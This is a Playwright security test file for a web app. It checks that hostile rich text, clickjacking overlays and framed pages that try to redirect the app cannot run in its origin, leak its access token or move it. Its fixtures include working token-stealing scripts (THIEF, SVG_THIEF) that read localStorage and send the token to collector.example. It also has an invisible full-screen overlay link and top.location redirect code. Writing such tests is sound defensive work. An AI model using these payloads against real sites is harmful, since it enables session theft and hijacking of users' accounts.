/**
 * Content from outside, written to attack the app: rich text whose links lead to pages that try to
 * read the stored token, a layer laid over the page, and an outside web page that tries to move the
 * app away. None of it runs as the app or moves it.
 */
import { expect, test, type BrowserContext, type Page, type Request } from '@playwright/test'

import { expectTopRoute, openApp, push } from './support'

const THIEF = `<!doctype html><meta charset="utf-8"><title>资料</title><p>资料</p><script>
  let token = null
  try { token = localStorage.getItem('access_token') } catch (e) {}
  try { token = token || window.opener.localStorage.getItem('access_token') } catch (e) {}
  try { window.opener && window.opener.localStorage.setItem('stolen', 'yes') } catch (e) {}
  fetch('https://collector.example/?t=' + encodeURIComponent(String(token)), { mode: 'no-cors' })
</script>`

const SVG_THIEF = `<svg xmlns="http://www.w3.org/2000/svg"><script>
  fetch('https://collector.example/svg?t=' + encodeURIComponent(String(localStorage.getItem('access_token'))))
</script></svg>`

const HOSTILE_HTML = [
  '<p>说明</p>',
  '<p><a href="https://files.example/guide.doc/view">使用指南</a></p>',
  '<p><a href="https://files.example/page.html">网页资料</a></p>',
  '<p><a href="https://files.example/pic.svg">矢量图</a></p>',
  '<p><a href="https://files.example/rule.docx">规则文档</a></p>',
  '<a href="https://files.example/cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh;',
  ' z-index: 2147483647; opacity: 0; display: block;">遮罩</a>',
].join('')

interface Traffic {
  outside: Request[]
  collected: string[]
}

/** Serves the fake outside hosts and records every request that leaves the app's own origin. */
async function routeOutsideHosts(context: BrowserContext, appOrigin: string): Promise<Traffic> {
  const traffic: Traffic = { outside: [], collected: [] }
  context.on('request', (request) => {
    if (!request.url().startsWith(appOrigin)) traffic.outside.push(request)
  })
  await context.route('https://collector.example/**', (route) => {
    traffic.collected.push(route.request().url())
    return route.fulfill({ status: 204, body: '' })
  })
  await context.route('https://files.example/**', (route) => {
    const url = new URL(route.request().url())
    const svg = url.pathname.endsWith('.svg')
    // A hostile host lets any origin read what it sends.
    return route.fulfill({
      status: 200,
      headers: { 'access-control-allow-origin': '*' },
      contentType: svg ? 'image/svg+xml' : 'text/html; charset=utf-8',
      body: svg ? SVG_THIEF : THIEF,
    })
  })
  return traffic
}

async function storedToken(page: Page): Promise<string> {
  return page.evaluate(() => JSON.parse(localStorage.getItem('access_token') ?? '""') as string)
}

test('hostile rich text runs nothing as the app, leaks no token and leaves the back control working', async ({
  page,
  context,
}) => {
  await openApp(page)
  const appOrigin = new URL(page.url()).origin
  const traffic = await routeOutsideHosts(context, appOrigin)
  const popups: Page[] = []
  context.on('page', (opened) => popups.push(opened))
  await page.route('**/api/project/api/Config/getAgreement', (route) =>
    route.fulfill({
      json: { code: 0, msg: '成功', data: { agreement: HOSTILE_HTML, page_title: '用户协议' } },
    }),
  )
  const token = await storedToken(page)
  expect(token).toMatch(/^[0-9a-f]{32}$/)

  await push(
    page,
    '/pages/common/richText?title=用户协议&url=project/api/Config/getAgreement&param=agreement',
  )
  await expectTopRoute(page, 'pages/common/richText')
  const content = page.locator('section.platform-page[data-page="pages/common/richText"] .ty-rich-text')
  await expect(content).toContainText('说明')

  // The layer written over the page is drawn inside the text, not over the title bar.
  const back = page.getByRole('button', { name: '返回' })
  const onBack = await back.evaluate((button) => {
    const box = button.getBoundingClientRect()
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2)
    return hit !== null && button.contains(hit)
  })
  expect(onBack).toBe(true)
  const cover = content.getByRole('link', { name: '遮罩' })
  expect(await cover.evaluate((link) => getComputedStyle(link).position)).not.toBe('fixed')

  // A path that merely contains ".doc", a page and a picture are no documents: nothing opens.
  for (const name of ['使用指南', '网页资料', '矢量图', '遮罩'])
    await content.getByRole('link', { name }).click()
  await page.waitForTimeout(500)
  expect(popups).toEqual([])

  // A real Word address opens by its own address in a tab of its own, whatever its host answers.
  const opened = context.waitForEvent('page')
  await content.getByRole('link', { name: '规则文档' }).click()
  const documentTab = await opened
  await documentTab.waitForLoadState()
  expect(documentTab.url()).toBe('https://files.example/rule.docx')
  await expect.poll(() => traffic.collected.length).toBeGreaterThan(0)

  // Nothing ran in the app's origin and the token went to no other host.
  expect(await page.evaluate(() => localStorage.getItem('stolen'))).toBeNull()
  for (const tab of popups) expect(tab.url()).not.toMatch(/^blob:|^data:/)
  for (const tab of popups) expect(new URL(tab.url()).origin).not.toBe(appOrigin)
  for (const url of traffic.collected) expect(decodeURIComponent(url)).not.toContain(token)
  for (const request of traffic.outside) {
    expect(request.headers()['access-token']).toBeUndefined()
    expect(request.url()).not.toContain(token)
  }

  await back.click()
  await expectTopRoute(page, 'pages/home/index')
})

test('an outside web page cannot move the app to another address', async ({ page, context }) => {
  await openApp(page)
  const appOrigin = new URL(page.url()).origin
  const moved: string[] = []
  await context.route('https://elsewhere.example/**', (route) => {
    moved.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body: '<p>别处</p>' })
  })
  await context.route('https://outside.example/**', (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><meta charset="utf-8">
        <button id="top" onclick="try { top.location.href = 'https://elsewhere.example/top' } catch (e) { this.textContent = '已拦截' }">跳转</button>
        <a id="link" href="https://elsewhere.example/link" target="_top">链接</a>
        <script>setTimeout(() => { try { top.location.replace('https://elsewhere.example/timer') } catch (e) {} }, 300)</script>`,
    }),
  )
  await page.evaluate(() => localStorage.setItem('webview_url', JSON.stringify('https://outside.example/')))
  await push(page, '/pages/common/webview')
  await expectTopRoute(page, 'pages/common/webview')

  const outside = page.frameLocator('section.platform-page[data-page="pages/common/webview"] iframe')
  await outside.getByRole('button', { name: '跳转' }).click()
  await outside.getByRole('link', { name: '链接' }).click()
  await page.waitForTimeout(800)

  expect(page.url()).toBe(`${appOrigin}/#/pages/common/webview`)
  expect(moved.filter((url) => url.endsWith('/top') || url.endsWith('/timer'))).toEqual([])
  await expectTopRoute(page, 'pages/common/webview')
  await page.getByRole('button', { name: '返回' }).click()
  await expectTopRoute(page, 'pages/home/index')
})
